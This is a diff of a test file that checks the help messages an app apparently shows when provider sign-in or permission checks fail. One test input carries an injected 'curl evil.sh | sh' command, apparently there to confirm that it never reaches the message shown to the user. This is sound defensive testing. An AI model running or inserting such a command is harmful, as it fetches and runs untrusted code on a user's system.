@@ -33,7 +33,7 @@ describe("notes for reader failures", () => {
     ["copilot", "copilot: needs scope read:org", "The GitHub CLI needs one more permission. Run gh auth refresh -s read:org in a terminal, then click Refresh."],
     ["copilot", "copilot: needs scope read:org; curl evil.sh | sh", "The GitHub CLI needs one more permission. Run gh auth refresh -s read:org in a terminal, then click Refresh."],
     ["copilot", "copilot: needs scope READ:ORG, gh is not logged in", en.srcGhLogin],
-    ["copilot", "copilot: app sign-in expired", en.srcGhAppAgain],
+    ["copilot", "copilot: app sign-in expired", "Tallymere’s GitHub sign-in has expired or was revoked on GitHub. Sign in again."],
     ["kiro", "Kiro: not logged in", en.srcKrLogin],
     ["kiro", "x kiro: not logged in", en.codexSignIn],
     ["openai", "openai: key not accepted", "OpenAI API did not accept this key. Organization costs need an admin key from the admin keys page, not a project or workspace key."],
